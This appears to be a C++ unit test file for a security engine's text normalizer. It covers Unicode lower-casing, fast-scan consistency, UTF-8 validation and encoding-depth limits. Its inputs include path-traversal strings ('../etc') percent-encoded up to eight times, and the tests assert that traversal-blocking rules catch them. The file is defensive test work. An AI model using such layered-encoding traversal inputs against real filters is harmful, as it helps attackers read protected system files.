// text: for every single character, and for random mixes around capital
// sigma, whose form depends on its neighbours.
TEST(SecurityNormalize, LowerCaseMatchesIcu) {
  for (UChar32 c = 1; c < 0x20000; ++c) {
    if ((c >= 0xD800 && c <= 0xDFFF) || (c >= 0xFF00 && c <= 0xFF65) || c == '%' || c == '&' ||
        u_hasBinaryProperty(c, UCHAR_WHITE_SPACE)) {
      continue;
    }
    std::string s;
    append_utf8(s, static_cast<uint32_t>(c));
    ASSERT_EQ(normalize(s), icu_lower(s)) << std::hex << c;
  }
  const char* const alphabet[] = {"Σ", "Α", "a", "B",      ".",      "'",      " ", "\t", "1",
                                  "-", "İ", "ß", "\u0301", "\u00a0", "\u00ad", "σ", "ΣΑ", ":"};
  std::mt19937 rng(5);
  for (int round = 0; round < 20000; ++round) {
    std::string text;
    std::string squeezed;
    bool in_run = false;
    int n = static_cast<int>(rng() % 10);
    for (int i = 0; i < n; ++i) {
      std::string piece =
          rng() % 8 == 0 ? std::string(1, '\0') : alphabet[rng() % std::size(alphabet)];
      text += piece;
      if (piece == std::string(1, '\0')) continue;
      bool space = piece == " " || piece == "\t" || piece == "\u00a0";
      if (space && !in_run) squeezed += ' ';
      if (!space) squeezed += piece;
      in_run = space;
    }
    ASSERT_EQ(normalize(text), icu_lower(squeezed)) << text;
  }
}

// The fast scan over plain ASCII must give exactly what the character loop
// gives, wherever the plain stretches start and end relative to the 8-byte
// words it reads: random mixes of plain runs of every length with the
// pieces that need rewriting, and whole texts through the payload rules.
TEST(SecurityNormalize, FastScanAgreesWithCharacterLoop) {
  const char* const pieces[] = {
      " ",
      "  ",
      "\t",
      "\n",
      "\r\n",
      "A",
      "Z",
      "@",
      "[",
      "`",
      "{",
      "\x7f",
      "'",
      ".",
      ":",
      "-",
      "1",
      "&lt;",
      "&AMP;",
      "&#X2F;",
      "%41",
      "%2541",
      "%u0041",
      "%",
      "50%",
      "é",
      "É",
      "Σ",
      "ΣΑ",
      "σ",
      "İ",
      "ß",
      "\u0301",
      "\u00a0",
      "\u2003",
      "\u3000",
      "\u00ad",
      "ＡＢ",
      "／",
      "\xff",
      "\xc3",
      "\xe2\x80",
      "<",
      ">",
      "\"",
      // Latin-1 letters both sides of the range that is its own lower case
      // (U+00DF..U+00FF), and broken sequences around them.
      "à",
      "ÿ",
      "÷",
      "×",
      "Þ",
      "ß",
      "àéïü",
      "\xc3\xc3\xa9",
      "\xa9",
      "é\xa9",
      "\xc3\xc0",
  };
  std::string nul(1, '\0');
  std::mt19937 rng(19);
  auto plain_run = [&] {
    static const char kPlain[] = "abcdefghijklmnopqrstuvwxyz0123456789 ,;!?/\\()=+*#$^_|~";
    std::string run;
    size_t length = rng() % 40;
    for (size_t i = 0; i < length; ++i) run += kPlain[rng() % (sizeof kPlain - 1)];
    return run;
  };
  for (int round = 0; round < 50000; ++round) {
    std::string text;
    int n = static_cast<int>(rng() % 12);
    for (int i = 0; i < n; ++i) {
      uint32_t r = rng() % 10;
      if (r < 5) {
        text += plain_run();
      } else if (r == 5) {
        text += nul;
      } else {
        text += pieces[rng() % std::size(pieces)];
      }
    }
    ASSERT_EQ(normalize(text), normalize_char_by_char(text)) << "input: " << text;
  }
  for (uint32_t seed = 0; seed < 20; ++seed) {
    std::mt19937 big(seed);
    std::string text;
    while (text.size() < 64 * 1024) {
      text += big() % 4 == 0 ? std::string(pieces[big() % std::size(pieces)]) : plain_run();
    }
    std::string fast = normalize(text);
    ASSERT_EQ(fast, normalize_char_by_char(text)) << "seed " << seed;
    EXPECT_EQ(engine().check(RuleList::Payload, text, true), engine().check_payload(fast));
  }
}

// The checked scan gives normalize's result for well-formed UTF-8 and
// nothing for any ill-formed sequence, wherever it stands: in a run of
// plain ASCII, next to the characters the scan rewrites, inside or after
// percent escapes, at the end of the text.
TEST(SecurityNormalize, CheckedScanFindsIllFormedUtf8) {
  const std::string bad[] = {
      "\xff",
      "\xc3",
      "\xc3(",
      "\x80",
      "\xc0\xaf",
      "\xe0\x80\xaf",
      "\xed\xa0\x80",
      "\xf4\x90\x80\x80",
      "\xf5\x80\x80\x80",
      "\xe2\x82",
      "\xf0\x9f\x98",
      "\xc3\xc3\xa9",
      "\xc3\xa9\xa9",
      "\xc3\xa9\xc3",
      "\xc3\xc0",
  };
  const std::string around[][2] = {
      {"", ""},
      {"plain ascii text ", " more plain text"},
      {"UPPER\t\tcase ", "AND\nlines"},
      {"café ", " naïve"},
      {"%41%42 ", " %u0041"},
      {"%2541 ", ""},
      {"ΣΑΣ ", "Σ"},
      {"ＡＢＣ ", "&lt;x&gt;"},
      {"\u00a0\u2003 ", " \u3000"},
      {"abcdefg", "hijklmnopqrstuvw"},
      {"àéïüß.àé", "ÿ÷ßàéïüß.àéïüß"},
      {"abcdefgà", "éhijklmnopqrstuvw"},
  };
  for (const auto& [before, after] : around) {
    std::string good = before + after;
    ASSERT_EQ(normalize_if_utf8(good), std::optional<std::string>(normalize(good))) << good;
    for (const std::string& b : bad) {
      std::string text = before + b + after;
      ASSERT_FALSE(is_valid_utf8(text));
      EXPECT_EQ(normalize_if_utf8(text), std::nullopt) << text;
    }
  }
  // Eight levels of encoding: the depth marker, unless the text is ill-formed.
  std::string deep = "../";
  for (int i = 0; i < 8; ++i) {
    std::string next;
    for (char c : deep) next += fmt::format("%{:02X}", static_cast<unsigned char>(c));
    deep = next;
  }
  EXPECT_EQ(normalize_if_utf8(deep), std::optional<std::string>(kEncodingDepthMarker));
  EXPECT_EQ(normalize_if_utf8(deep + "\xff"), std::nullopt);
  // Random texts of valid and broken pieces agree with the separate check.
  const char* pieces[] = {"a",      "B",         " ",    "\t",       "é",
                          "Σ",      "%41",       "%",    "ＡＢ",     "&amp;",
                          "\xff",   "\xc3",      "\x80", "\xe2\x82", "\xf0\x9f\x98\x80",
                          "\u0130", "0123456789"};
  std::mt19937 rng(77);
  for (int round = 0; round < 3000; ++round) {
    std::string text;
    int n = static_cast<int>(rng() % 30);
    for (int i = 0; i < n; ++i) text += pieces[rng() % std::size(pieces)];
    std::optional<std::string> expected;
    if (is_valid_utf8(text)) expected = normalize(text);
    ASSERT_EQ(normalize_if_utf8(text), expected) << text;
  }
}

TEST(SecurityNormalize, EncodingDepth) {
  auto encode_all = [](const std::string& text) {
    static const char* const kHex = "0123456789ABCDEF";
    std::string out;
    for (unsigned char c : text) {
      out += '%';
      out += kHex[c >> 4];
      out += kHex[c & 15];
    }
    return out;
  };
  std::string text = "../etc";
  for (int level = 1; level <= 8; ++level) {
    text = encode_all(text);
    if (level == 7) {
      EXPECT_EQ(normalize(text), "../etc");
    }
  }
  const std::string marked = normalize(text);
  EXPECT_EQ(marked, std::string(kEncodingDepthMarker));
  EXPECT_EQ(engine().check_path(marked),
            "RASP BLOCKED [PathTraversal]: '"s + marked + "' matched rule 'path_traversal_dotdot'");
  EXPECT_EQ(first_rule(RuleList::Url, marked), "url_traversal");
}

}  // namespace
